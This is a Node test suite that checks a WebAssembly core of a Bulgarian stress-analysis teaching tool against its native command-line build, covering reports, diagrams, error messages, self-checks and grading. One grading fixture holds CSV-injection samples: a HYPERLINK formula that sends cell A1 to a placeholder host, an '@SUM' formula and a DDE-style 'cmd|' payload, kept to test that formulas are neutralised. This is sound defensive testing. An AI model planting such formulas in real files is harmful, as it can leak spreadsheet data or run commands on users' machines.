// SPDX-License-Identifier: GPL-3.0-or-later
// The WebAssembly core under node, held to the native x87 veltara-report: the
// same answer key for every four-digit faculty number, the same report lines,
// and the desktop's texts for errors and self-check verdicts.
//
//   node --test tests/web/core_test.mjs   with VELTARA_WEB_MODULE (the folder of
//   veltara_core.mjs and .wasm) and VELTARA_REPORT (a native veltara-report)

import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import fs from "node:fs";
import path from "node:path";
import { after, before, describe, test } from "node:test";

import { loadCore, nativeReport, reportBinary } from "./core_fixture.mjs";

let core;
before(async () => {
  core = await loadCore();
});

function withSeparator(separator, run) {
  core.setDecimalSeparator(separator);
  try {
    return run();
  } finally {
    core.setDecimalSeparator(".");
  }
}

// The answer key's row, made of what the page gets from the core: the boxes
// the faculty number gives and the figures of their report.
const kColumns = ["Bn", "Tn", "B1", "B2", "alfa1", "alfa2", "T", "Bsr"];
function answerKeyRow(facultyNumber) {
  const derived = core.deriveInitialValues(facultyNumber);
  if (derived.faultLines.length > 0) return `${facultyNumber}${",".repeat(12)},invalid faculty number`;
  const solution = core.solveReport(derived.boxes);
  const figures = solution.figures ?? {};
  const numbers = kColumns.map((name) => figures[name] ?? "");
  const status = figures.complete ? "ok" : "calculation fault";
  return [facultyNumber, ...derived.boxes, ...numbers, status].join(",");
}

describe("the WebAssembly core beside the native x87 build", () => {
  test("gives the same answer key for all 10,000 four-digit faculty numbers", () => {
    const numbers = Array.from({ length: 10000 }, (_, i) => String(i).padStart(4, "0"));
    const reference = execFileSync(reportBinary, ["--answer-key", "-"], {
      input: numbers.join("\n") + "\n", encoding: "utf8", maxBuffer: 64 << 20, env: { ...process.env, LC_ALL: "C" },
    });
    const [header, ...rows] = reference.split("\r\n");
    assert.equal(rows.pop(), "");
    assert.equal(rows.length, numbers.length, header);
    const mismatches = numbers.filter((number, i) => answerKeyRow(number) !== rows[i]);
    assert.deepEqual(mismatches.slice(0, 10), [], `${mismatches.length} rows differ`);
  });

  // Each row: the report's inputs as the page has them, and veltara-report's
  // arguments for the same report.
  const kReports = [
    { name: "the worked example, faculty number 30861", facultyNumber: "30861" },
    { name: "all four values negative, faculty number 11111", facultyNumber: "11111" },
    { name: "τxy = 0 ends with the two error lines", boxes: ["5", "5", "0", "30"] },
    { name: "a decimal comma, as in Bulgarian", boxes: ["8", "12,6", "4", "37"], separator: "," },
    { name: "huge stresses overflow part-way", boxes: ["1e4930", "-1e4930", "1e4931", "10"] },
  ];
  for (const row of kReports) {
    test(`prints the desktop's report line for line: ${row.name}`, () => {
      const separator = row.separator ?? ".";
      withSeparator(separator, () => {
        let boxes = row.boxes;
        let expected;
        if (row.facultyNumber) {
          const lines = nativeReport("--decimal-separator", separator, "--faculty-number", row.facultyNumber).split("\n");
          boxes = core.deriveInitialValues(row.facultyNumber).boxes;
          const names = ["σx", "σy", "τxy", "α"];
          assert.deepEqual(boxes.map((text, i) => `${names[i]} = ${text}`), lines.slice(0, 4));
          expected = lines.slice(5);
        } else {
          expected = nativeReport("--decimal-separator", separator, "--", ...boxes).split("\n");
        }
        assert.equal(expected.pop(), "");
        const solution = core.solveReport(boxes);
        assert.equal(solution.error, null);
        assert.deepEqual(solution.lines, expected);
      });
    });
  }
});

describe("the desktop's texts", () => {
  const kErrors = [
    { name: "a word in a value box", boxes: ["abc", "1", "2", "3"], message: "σx: 'abc' is not a valid floating point value." },
    { name: "the first bad box is α's", boxes: ["x", "y", "z", "w"], message: "α: 'w' is not a valid floating point value." },
    { name: "an empty box", boxes: ["1", "", "2", "3"], message: "σy: '' is not a valid floating point value." },
    { name: "a point where the language writes a comma", boxes: ["8", "12.6", "4", "37"], separator: ",",
      message: "σy: '12.6' is not a valid floating point value." },
    { name: "a pasted megabyte, quoted by its first 40 characters", boxes: ["8", "12.6", "7".repeat(1 << 20) + "x", "37"],
      message: `τxy: '${"7".repeat(40)}…' is not a valid floating point value.` },
    { name: "α too large for radians", boxes: ["1", "2", "3", "1e4932"], message: "Floating point overflow." },
  ];
  for (const row of kErrors) {
    test(`a report that cannot start gives the error box text: ${row.name}`, () => {
      const solution = withSeparator(row.separator ?? ".", () => core.solveReport(row.boxes));
      assert.equal(solution.error, row.message);
      assert.deepEqual(solution.lines, []);
    });
  }

  test("a faculty number that stops part-way gives the boxes made so far and the two fault lines", () => {
    const kFault = ["Некоректно въведен факултетен номер !!!", "Nekorektno vyveden fakulteten nomer !!!"];
    assert.deepEqual(core.deriveInitialValues("12a4"), { boxes: ["6"], faultLines: kFault, variantLine: null });
    assert.deepEqual(core.deriveInitialValues("123"), { boxes: [], faultLines: kFault, variantLine: null });
    assert.deepEqual(core.deriveInitialValues("30861"),
                     { boxes: ["8", "12.6", "4", "37"], faultLines: [], variantLine: null });
  });

  test("a link's variant gives the command line's exercise of that variant, and one that is none its error", () => {
    for (const variant of ["1", "42", "999"]) {
      const native = execFileSync(reportBinary, ["--faculty-number", "30861", "--variant", variant],
                                  { encoding: "utf8", env: { ...process.env, LC_ALL: "C" } });
      const values = native.split("\n").slice(0, 4).map((line) => line.split(" = ")[1]);
      assert.deepEqual(core.deriveInitialValues("30861", variant),
                       { boxes: values, faultLines: [], variantLine: `Вариант ${variant} (Variant ${variant})` });
    }
    assert.deepEqual(core.deriveInitialValues("30861", ""), core.deriveInitialValues("30861"));
    assert.deepEqual(core.deriveInitialValues("30861", "0"), core.deriveInitialValues("30861"));
    for (const bad of ["x", "1000", "-1", " 3"]) {
      assert.deepEqual(core.deriveInitialValues("30861", bad), {
        boxes: [], faultLines: [], variantLine: null,
        error: `Вариант: „${bad}“ не е цяло число от 0 до 999 (Variant: "${bad}" ne e cqlo 4islo ot 0 do 999)`,
      }, bad);
    }
  });

  // The exercise σx 8, σy 12.6, τxy 4, α 37 unless a row says otherwise.
  const kVerdicts = [
    { name: "right", answers: [["Bn", "13.51"]], texts: ["[+] вярно (vqrno)"] },
    { name: "wrong with its likeliest mistake", answers: [["Tn", "3.313"]],
      texts: ["[X] грешно: знакът на Tn е обратен (gre6no: znakyt na Tn e obraten)"] },
    { name: "wrong with no mistake that fits", answers: [["T", "14"]], texts: ["[X] грешно (gre6no)"] },
    { name: "not defined after a fault", boxes: ["5", "5", "0", "30"], answers: [["alfa1", "45"]],
      texts: ["[?] не е определено за тази задача (ne e opredeleno za tazi zada4a)"] },
    { name: "blank boxes are not checked", answers: [["Bn", " "], ["Bsr", "10.3"], ["B1", ""]],
      texts: ["[+] вярно (vqrno)"] },
  ];
  for (const row of kVerdicts) {
    test(`the self-check shows the desktop window's verdict: ${row.name}`, () => {
      const result = core.checkAnswers(row.boxes ?? ["8", "12.6", "4", "37"], row.answers);
      assert.equal(result.error, null);
      assert.deepEqual(result.verdicts.map((verdict) => verdict.text), row.texts);
    });
  }

  test("the self-check names an answer that is not a number in both scripts, and judges nothing", () => {
    const result = core.checkAnswers(["8", "12.6", "4", "37"], [["Bn", "13.5"], ["Tn", "3,3x"]]);
    assert.equal(result.error, "Tn: „3,3x“ не е число (Tn: \"3,3x\" ne e 4islo)");
    assert.deepEqual(result.verdicts, []);
    const pasted = core.checkAnswers(["8", "12.6", "4", "37"], [["Bn", "1".repeat(1 << 20) + "x"]]);
    assert.ok(pasted.error.length < 200, pasted.error.slice(0, 100));
  });

  // A Bulgarian browser writes ',' and a calculator '.': the self-check
  // takes both, and the minus sign, whatever the separator.
  for (const separator of [",", "."]) {
    test(`the self-check takes either decimal mark where the separator is '${separator}'`, () => {
      const boxes = ["8", `12${separator}6`, "4", "37"];
      withSeparator(separator, () => {
        for (const [bn, tn] of [["13.51", "-3.31"], ["13,51", "\u22123,31"], [" 13.51 ", "-3,31"]]) {
          const result = core.checkAnswers(boxes, [["Bn", bn], ["Tn", tn]]);
          assert.equal(result.error, null, `${bn} ${tn}`);
          assert.deepEqual(result.verdicts.map((verdict) => verdict.text), ["[+] вярно (vqrno)", "[+] вярно (vqrno)"]);
          assert.deepEqual(result.answers, [{ name: "Bn", text: `13${separator}51` }, { name: "Tn", text: `-3${separator}31` }]);
        }
      });
    });
  }

  test("the explorer's θ field takes either decimal mark", () => {
    withSeparator(",", () => {
      assert.equal(core.explorerAngle("23.5"), "23,5");
      assert.equal(core.explorerAngle("\u221223,5"), "-23,5");
      assert.equal(core.explorerAngle("abc"), "abc");
    });
    assert.equal(core.explorerAngle("23,5"), "23.5");
  });

  test("the saved RTF holds the area's lines as typed, one paragraph each", () => {
    const rtf = core.reportRtf(["Bn(37) = 13.5", "", "{\\edit} σ"]);
    assert.match(rtf, /^\{\\rtf1/);
    assert.equal(rtf.match(/\\par\b/g).length, 2);
    assert.ok(rtf.includes("\\{\\\\edit\\} \\u963?"), rtf);
  });
});

// The diagram the panel shows (F2) is the command line's SVG, byte for byte,
// drawn from the figures of the report the page last solved.
describe("the diagram beside the native veltara-report --diagram", () => {
  let scratch;
  before(() => {
    scratch = fs.mkdtempSync(path.join(process.env.TMPDIR ?? "/tmp", "veltara-diagram-"));
  });
  after(() => fs.rmSync(scratch, { recursive: true, force: true }));

  function nativeSvg(separator, args) {
    const file = path.join(scratch, "diagram.svg");
    fs.rmSync(file, { force: true });
    nativeReport("--decimal-separator", separator, "--diagram", file, ...args);
    return fs.readFileSync(file, "utf8");
  }

  const kDiagrams = [
    { name: "the worked example, faculty number 30861", facultyNumber: "30861" },
    { name: "all four values negative, faculty number 11111", facultyNumber: "11111" },
    { name: "pure shear at 45°", boxes: ["0", "0", "50", "45"] },
    { name: "τxy = 0, the report's error lines", boxes: ["5", "5", "0", "30"] },
    { name: "a decimal comma in every number of the picture", boxes: ["8", "12,6", "4", "37"], separator: "," },
    { name: "huge stresses, a report ended by a fault", boxes: ["1e4930", "-1e4930", "1e4931", "10"] },
  ];
  for (const row of kDiagrams) {
    test(`is the same SVG: ${row.name}`, () => {
      const separator = row.separator ?? ".";
      withSeparator(separator, () => {
        const boxes = row.boxes ?? core.deriveInitialValues(row.facultyNumber).boxes;
        const args = row.boxes ? ["--", ...row.boxes] : ["--faculty-number", row.facultyNumber];
        assert.equal(core.solveReport(boxes).error, null);
        const svg = core.diagram({ exercise: boxes, construction: true, elements: true, labels: true });
        assert.equal(svg, nativeSvg(separator, args));
      });
    });
  }

  test("draws only the parts left on", () => {
    const exercise = ["8", "12.6", "4", "37"];
    const full = core.diagram({ exercise });
    const texts = (svg) => (svg.match(/<text\b/g) ?? []).length;
    const paths = (svg) => (svg.match(/<(path|line|polyline|polygon|circle|ellipse)\b/g) ?? []).length;
    const unlabelled = core.diagram({ exercise, labels: false });
    assert.ok(texts(unlabelled) < texts(full), "labels off removes texts");
    const bare = core.diagram({ exercise, construction: false, elements: false });
    assert.ok(paths(bare) < paths(full), "construction and elements off remove strokes");
    assert.equal(texts(core.diagram({ exercise, elements: false, construction: false, labels: false })) < texts(bare), true);
  });

  // The module keeps no report between calls: the view names its exercise,
  // and the same view draws the same picture whatever was solved between.
  test("draws the exercise a view names, whatever report came last", () => {
    const view = { exercise: ["0", "0", "50", "45"], labels: false, step: "all", theta: null, ghosts: [] };
    core.solveReport(["8", "12.6", "4", "37"]);
    const named = core.diagram(view);
    assert.notEqual(named, null);
    core.solveReport(["1", "2", "3", "4"]);
    assert.equal(core.diagram(view), named);
    assert.equal(core.diagram({ exercise: ["0", "abc", "50", "45"] }), null);
    assert.equal(core.diagram({ labels: false }), null, "a view without an exercise draws nothing");
  });

  // A drag's frames reuse the exercise's solved report: another exercise, or
  // another separator that reads the same boxes otherwise, must not see it.
  test("gives a frame of the exercise and separator it names, whatever frames came before", () => {
    const view = { exercise: ["8", "12.6", "4", "37"], theta: "23.5" };
    const first = core.diagramFrame(view, "");
    assert.match(first.bn, /^Bn\(23\.5\) = 11\.6568185783329/);
    assert.notEqual(first.svg, null);
    withSeparator(",", () => {
      assert.equal(core.diagramFrame(view, ""), null, "12.6 is no number with a decimal comma");
      assert.match(core.diagramFrame({ exercise: ["8", "12,6", "4", "37"], theta: "23,5" }, "").bn, /^Bn\(23,5\) = 11,6568185783329/);
    });
    const other = core.diagramFrame({ exercise: ["0", "0", "50", "45"], theta: "23.5" }, first.key);
    assert.notEqual(other.bn, first.bn);
    assert.notEqual(other.svg, null, "another exercise's picture is drawn whole");
    assert.deepEqual(core.diagramFrame(view, ""), first);
    const again = core.diagramFrame(view, first.key);
    assert.equal(again.svg, null, "the shown picture is patched, not sent again");
    assert.deepEqual(again.moving, first.moving);
  });

  test("is nothing before the first report", async () => {
    const fresh = await loadCore();
    assert.equal(fresh.diagram(), null);
  });
});

// The panel of the state in space (F4): sections 4 and 5 as
// `veltara-report --strength` prints them after the report and an empty line,
// and its picture of the three circles as `--strength --diagram x.svg` draws it.
describe("sections 4 and 5 beside the native veltara-report --strength", () => {
  let scratch;
  before(() => {
    scratch = fs.mkdtempSync(path.join(process.env.TMPDIR ?? "/tmp", "veltara-space-"));
  });
  after(() => fs.rmSync(scratch, { recursive: true, force: true }));

  function nativeSvg(separator, boxes, options) {
    const file = path.join(scratch, "circles.svg");
    fs.rmSync(file, { force: true });
    nativeReport("--decimal-separator", separator, "--diagram", file, "--strength", ...options, "--", ...boxes);
    return fs.readFileSync(file, "utf8");
  }

  function nativeSections(separator, boxes, options) {
    const report = nativeReport("--decimal-separator", separator, "--", ...boxes);
    const full = nativeReport("--decimal-separator", separator, "--strength", ...options, "--", ...boxes);
    assert.ok(full.startsWith(report + "\n"), "--strength starts with the report and an empty line");
    const lines = full.slice(report.length + 1).split("\n");
    assert.equal(lines.pop(), "");
    return lines;
  }

  const kSections = [
    { name: "the worked example, σx 100, σy 20, τxy −20", boxes: ["100", "20", "-20", "0"], fields: {}, options: [],
      shown: ["S1 = 104.721359549996", "Seq(IV) = 97.9795897113271"] },
    { name: "τxy = 0, whose report a fault ends", boxes: ["5", "5", "0", "30"], fields: {}, options: [],
      shown: ["S1 = 5", "T13 = 2.5"] },
    { name: "every field given", boxes: ["8", "12.6", "4", "37"],
      fields: { sigmaZ: "30", tauYZ: "10", tauZX: "-5", nu: "0.25", k: "0.5", allowable: "160" },
      options: ["--sigma-z", "30", "--tau-yz", "10", "--tau-zx", "-5", "--nu", "0.25", "--k", "0.5", "--allowable", "160"],
      shown: [] },
    { name: "a blank [σ] is none", boxes: ["100", "20", "-20", "0"], fields: { allowable: "  " }, options: [], shown: [] },
    { name: "a decimal comma", boxes: ["8", "12,6", "4", "37"], fields: { nu: "0,25" }, options: ["--nu", "0,25"],
      separator: ",", shown: [] },
    { name: "huge stresses overflow part-way", boxes: ["1e4930", "-1e4930", "1e4931", "10"], fields: {}, options: [],
      shown: ["Некоректно въведен начални стойности !!!"], incomplete: true },
  ];
  for (const row of kSections) {
    test(`gives the same lines: ${row.name}`, () => {
      const separator = row.separator ?? ".";
      withSeparator(separator, () => {
        const result = core.spaceSections({ exercise: row.boxes, ...row.fields });
        assert.equal(result.error, null);
        assert.deepEqual(result.lines, nativeSections(separator, row.boxes, row.options));
        for (const line of row.shown) assert.ok(result.lines.includes(line), line);
        assert.equal(result.complete, !row.incomplete);
        assert.equal(result.svg, nativeSvg(separator, row.boxes, row.options), "the picture, byte for byte");
      });
    });
  }

  test("draws the three circles alone for an α that is no number, which the sections never read", () => {
    const result = core.spaceSections({ exercise: ["100", "20", "-20", "abc"] });
    assert.equal(result.error, null);
    assert.ok(result.svg.includes("T13 = 52.3606797749979"));
    assert.ok(result.svg.includes("S1 ≥ S2 ≥ S3"), "the general state's foot: no exercise to construct");
    assert.ok(!result.svg.includes(">Y<"));
  });

  test("starts the fields at the core's defaults, written with the separator in use", () => {
    const kDefaults = { sigmaZ: "0", tauYZ: "0", tauZX: "0", nu: "0.3", k: "1", allowable: "" };
    assert.deepEqual(core.spaceDefaults(), kDefaults);
    withSeparator(",", () => {
      const defaults = core.spaceDefaults();
      assert.deepEqual(defaults, { ...kDefaults, nu: "0,3" });
      const boxes = ["8", "12,6", "4", "37"];
      const result = core.spaceSections({ exercise: boxes, ...defaults });
      assert.equal(result.error, null);
      assert.deepEqual(result.lines, nativeSections(",", boxes, ["--nu", "0,3"]));
    });
  });

  const kBadTexts = [
    { name: "ν", fields: { nu: "abc" }, field: "nu", message: "ν: „abc“ не е число (ν: \"abc\" ne e 4islo)" },
    { name: "the first of two, in the core's order", fields: { allowable: "x", tauYZ: "y" }, field: "tauYZ",
      message: "τyz: „y“ не е число (τyz: \"y\" ne e 4islo)" },
    { name: "the main form's σx", boxes: ["", "20", "-20", "0"], fields: { k: "?" }, field: "sigmaX",
      message: "σx: '' is not a valid floating point value." },
    { name: "a text before a parameter out of range", fields: { nu: "2", tauZX: "z" }, field: "tauZX",
      message: "τzx: „z“ не е число (τzx: \"z\" ne e 4islo)" },
  ];
  // Each parameter outside its range, named, with what the student typed.
  const kRange = {
    nu: ["ν", "ν е от 0 до 0.5", "ν e ot 0 do 0.5"],
    k: ["k", "k е над 0 и най-много 1000", "k e nad 0 i nai-mnogo 1000"],
    allowable: ["[σ]", "[σ] е над 0 или празно, ако няма", "[σ] e nad 0 ili prazno, ako nqma"],
  };
  for (const [field, typed] of [["nu", "1e300"], ["nu", "-1"], ["nu", "0.6"], ["k", "0"], ["k", "-1"], ["k", "1e300"],
                                ["allowable", "-5"], ["allowable", "0"]]) {
    const [name, bulgarian, latin] = kRange[field];
    kBadTexts.push({ name: `${name} ${typed} out of range`, fields: { [field]: typed }, field,
                     message: `${name}: „${typed}“ е извън границите: ${bulgarian} (${name}: "${typed}" e izvyn granicite: ${latin})` });
  }
  for (const row of kBadTexts) {
    test(`names the text that is no number: ${row.name}`, () => {
      const result = core.spaceSections({ exercise: row.boxes ?? ["100", "20", "-20", "0"], ...row.fields });
      assert.deepEqual(result, { error: row.message, field: row.field, lines: [], complete: false, svg: null });
    });
  }

  test("takes either decimal mark in the panel's fields, giving the command line's sections", () => {
    withSeparator(",", () => {
      const boxes = ["100", "20", "-20", "0"];
      const result = core.spaceSections({ exercise: boxes, sigmaZ: "13.51", tauYZ: "\u22122.5", nu: "0.25", k: "0,8",
                                          allowable: " 160.5 " });
      assert.equal(result.error, null);
      assert.deepEqual(result.lines, nativeSections(",", boxes, ["--sigma-z", "13,51", "--tau-yz", "-2,5", "--nu", "0,25",
                                                                  "--k", "0,8", "--allowable", "160,5"]));
    });
  });

  // The lines cross whole, Cyrillic and quotes included: a line that came
  // back changed would turn every replacement into an addition.
  const kAdditions = [
    { name: "nothing added yet", report: ["r1"], added: [], kind: "added", first: 1, count: 0 },
    { name: "the last unchanged copy", report: ["r1", "", "4. Обемно \"σ\"", "", "4. Обемно \"σ\"", "бележка"],
      added: ["", "4. Обемно \"σ\""], kind: "replaced", first: 3, count: 2 },
    { name: "a line of it edited", report: ["r1", "", "4. Обемно (виж)"], added: ["", "4. Обемно"],
      kind: "appendedAfterChange", first: 3, count: 0 },
  ];
  for (const row of kAdditions) {
    test(`plans a second addition as the desktop's window does: ${row.name}`, () => {
      const plan = core.planAddition({ report: row.report, added: row.added });
      assert.deepEqual({ kind: plan.kind, first: plan.first, count: plan.count },
                       { kind: row.kind, first: row.first, count: row.count });
      assert.match(plan.note, /^[А-Яа-я][^\n]+\.\n\([A-Za-z0-9 ,.]+\)$/);
    });
  }
});

// The teacher's page's grading: the command line's rules, its fields in
// either decimal mark, and every refusal in the page's words.
describe("the teacher's grading", () => {
  const kAnswers = "faculty_number,name,B1,B2,T\n30861,Ivan,15.9,5.69,5.105\n";
  const grade = (options) => core.gradeAnswers(kAnswers, { map: "", points: "", language: "bg", ...options });

  test("reads a follow-on credit in either mark", () => {
    const point = grade({ followOnCredit: "0.25" }), comma = grade({ followOnCredit: "0,25" });
    assert.equal(point.error, null);
    assert.equal(comma.grades, point.grades);
    assert.notEqual(grade({ followOnCredit: "1" }).grades, point.grades);
  });

  for (const typed of ["1000", "-3", "abc", "", "1e400", "1.5"]) {
    test(`refuses the follow-on credit '${typed}', naming the field`, () => {
      const result = grade({ followOnCredit: typed });
      assert.deepEqual(result, {
        error: `Следващи отговори: „${typed}“ не е дял от 0 до 1 (Sledva6ti otgovori: "${typed}" ne e dql ot 0 do 1)`,
        field: "FollowOnCredit",
      });
    });
  }

  test("says a points entry that is no rule in both scripts, with the page's name for the field", () => {
    const result = grade({ points: "Bn=2,T=0,5" });
    assert.equal(result.field, "Points");
    assert.ok(result.error.startsWith("Точки: „5“ не е ИМЕ=ТОЧКИ"), result.error);
    assert.ok(result.error.includes("(To4ki: \"5\" ne e IME=TO4KI"), result.error);
    assert.ok(!result.error.includes("--points"), result.error);
    assert.equal(grade({ points: "Bn=2; T=0,5" }).grades, grade({ points: "Bn=2,T=0.5" }).grades);
  });

  test("gives the unmatched rows' reasons in the feedback's language", () => {
    const text = "faculty_number,Bn\n12ab,1\n30861,13.51\n";
    const bulgarian = core.gradeAnswers(text, { language: "bg" }).unmatched;
    assert.ok(bulgarian.includes("„12ab“ не е валиден факултетен номер"), bulgarian);
    assert.ok(bulgarian.includes("(\"\"12ab\"\" ne e validen fakulteten nomer"), bulgarian);
    const english = core.gradeAnswers(text, { language: "en" }).unmatched;
    assert.ok(english.includes("'12ab' is not a valid faculty number"), english);
  });
});

// The teacher's page downloads the CSV texts that gradeAnswers gives: they
// must be veltara-report --grade's files, so that every check of those (a
// spreadsheet runs no cell of them; Excel finds their byte-order mark) holds
// for the page's too.
describe("the teacher's grading beside the native veltara-report --grade", () => {
  const kAnswers = "\ufefffaculty_number;Name;Bn;T\r\n" +
    "30861;=1+2;5;\r\n" +                       // sent again below: only the last row counts
    "30862;\"=HYPERLINK(\"\"http://x?x=\"\"&A1;\"\"y\"\")\";13,51;4,614\r\n" +
    "30861;@SUM(1);13,51;\r\n" +
    "=1+1;-2+3+cmd|x;1;2\r\n";

  function nativeGrades(extra) {
    const folder = fs.mkdtempSync(path.join(process.env.TMPDIR ?? "/tmp", "veltara-grades-"));
    try {
      fs.writeFileSync(path.join(folder, "answers.csv"), kAnswers);
      execFileSync(reportBinary, ["--grade", path.join(folder, "answers.csv"), "--grades",
                                  path.join(folder, "grades.csv"), "--unmatched", path.join(folder, "unmatched.csv"),
                                  ...extra], { env: { ...process.env, LC_ALL: "C" }, stdio: "pipe" });
      return ["grades.csv", "unmatched.csv"].map((name) => fs.readFileSync(path.join(folder, name), "utf8"));
    } finally {
      fs.rmSync(folder, { recursive: true, force: true });
    }
  }

  test("gives the command line's grades and unmatched files, formulas neutralised, byte-order mark first", () => {
    const result = core.gradeAnswers(kAnswers, {});
    assert.equal(result.error, null);
    assert.deepEqual([result.grades, result.unmatched], nativeGrades([]));
    assert.ok(result.grades.startsWith("\ufeff") && result.unmatched.startsWith("\ufeff"));
    assert.match(result.grades, /\r\n30862;"'=HYPERLINK\(/);
    assert.match(result.grades, /\r\n30861;'@SUM\(1\);/);
    assert.match(result.unmatched, /\r\n2;факултетният номер е даден отново на ред 4, който се оценява \(fakultetniqt nomer e daden otnovo na red 4, koito se ocenqva\);"30861;=1\+2;5;"/);
    assert.match(result.unmatched, /\r\n5;"„=1\+1“ не е валиден факултетен номер [^\r]*;"'=1\+1;/);
  });

  test("refuses points that add up to 0, naming them", () => {
    const result = core.gradeAnswers(kAnswers, { points: "Bn=0,T=0" });
    assert.equal(result.error, "Точки: сборът на точките е 0 (Bn=0, T=0): нищо не може да се оцени " +
                               "(To4ki: sboryt na to4kite e 0 (Bn=0, T=0): ni6to ne move da se oceni)");
    assert.equal(result.field, "Points");
    assert.equal(result.grades, undefined);
  });
});

// The page's switch to English: every call's presentation carries the
// language, the numbers stay the report's, and "bg" gives back the default.
describe("in English, beside the native veltara-report --language en", () => {
  const cyrillic = /[\u0400-\u04ff]/;
  function inEnglish(run) {
    core.setLanguage("en");
    try {
      return run();
    } finally {
      core.setLanguage("bg");
    }
  }
  const kWorked = ["8", "12.6", "4", "37"];

  test("the report and the sections are the command line's, and bg is the default again", () => {
    const lines = inEnglish(() => core.solveReport(kWorked).lines);
    assert.deepEqual(lines, nativeReport("--language", "en", ...kWorked).trimEnd().split("\n"));
    assert.doesNotMatch(lines.join("\n"), cyrillic);
    const full = nativeReport("--language", "en", "--strength", "--sigma-z", "3", "--", ...kWorked);
    const sections = inEnglish(() => core.spaceSections({ exercise: kWorked, sigmaZ: "3" }));
    assert.equal(sections.error, null);
    assert.ok(full.trimEnd().endsWith(sections.lines.join("\n")), "the sections end the command line's text");
    assert.doesNotMatch(sections.lines.join("\n") + sections.svg, cyrillic);
    assert.equal(core.language(), "bg");
    assert.deepEqual(core.solveReport(kWorked).lines, nativeReport(...kWorked).trimEnd().split("\n"));
  });

  test("the self-check takes the English names and answers in English", () => {
    const checked = inEnglish(() => core.checkAnswers(kWorked, [["sn", "13.51"], ["tn", "3.313"], ["thetap1", "59.9"]]));
    assert.equal(checked.error, null);
    assert.deepEqual(checked.verdicts.map((verdict) => [verdict.name, verdict.kind, verdict.text]), [
      ["Bn", "right", "right"],
      ["Tn", "wrong", "wrong — the sign of Tn is reversed"],
      ["alfa1", "right", "right"],
    ]);
    const table = [
      [[["tn", "3,3x"]], "tn: '3,3x' is not a number."],
      [[["Bn", "x"]], "sn: 'x' is not a number."],
    ];
    for (const [answers, error] of table) assert.equal(inEnglish(() => core.checkAnswers(kWorked, answers)).error, error);
    assert.equal(core.checkAnswers(kWorked, [["Bn", "x"]]).error, "Bn: „x“ не е число (Bn: \"x\" ne e 4islo)");
  });

  test("the diagram, its explorer and the errors say nothing in Cyrillic", () => {
    for (const step of ["all", 1, 4, 7]) {
      const svg = inEnglish(() => core.diagram({ exercise: kWorked, step }));
      assert.doesNotMatch(svg, cyrillic, `step ${step}`);
    }
    const frame = inEnglish(() => core.diagramFrame({ exercise: kWorked, theta: "23.5", ghosts: [{ name: "Tn", text: "3.313" }] }, ""));
    assert.doesNotMatch(JSON.stringify(frame), cyrillic);
    // The kept solve is the default's again once the language is.
    assert.match(core.diagram({ exercise: kWorked }), cyrillic);
    assert.deepEqual(inEnglish(() => core.deriveInitialValues("3a")).faultLines, ["The faculty number is not valid !!!"]);
    assert.doesNotMatch(inEnglish(() => core.spaceSections({ exercise: kWorked, nu: "0.7" })).error, cyrillic);
    assert.doesNotMatch(inEnglish(() => core.planAddition({ report: ["a"], added: [] })).note, cyrillic);
  });
});
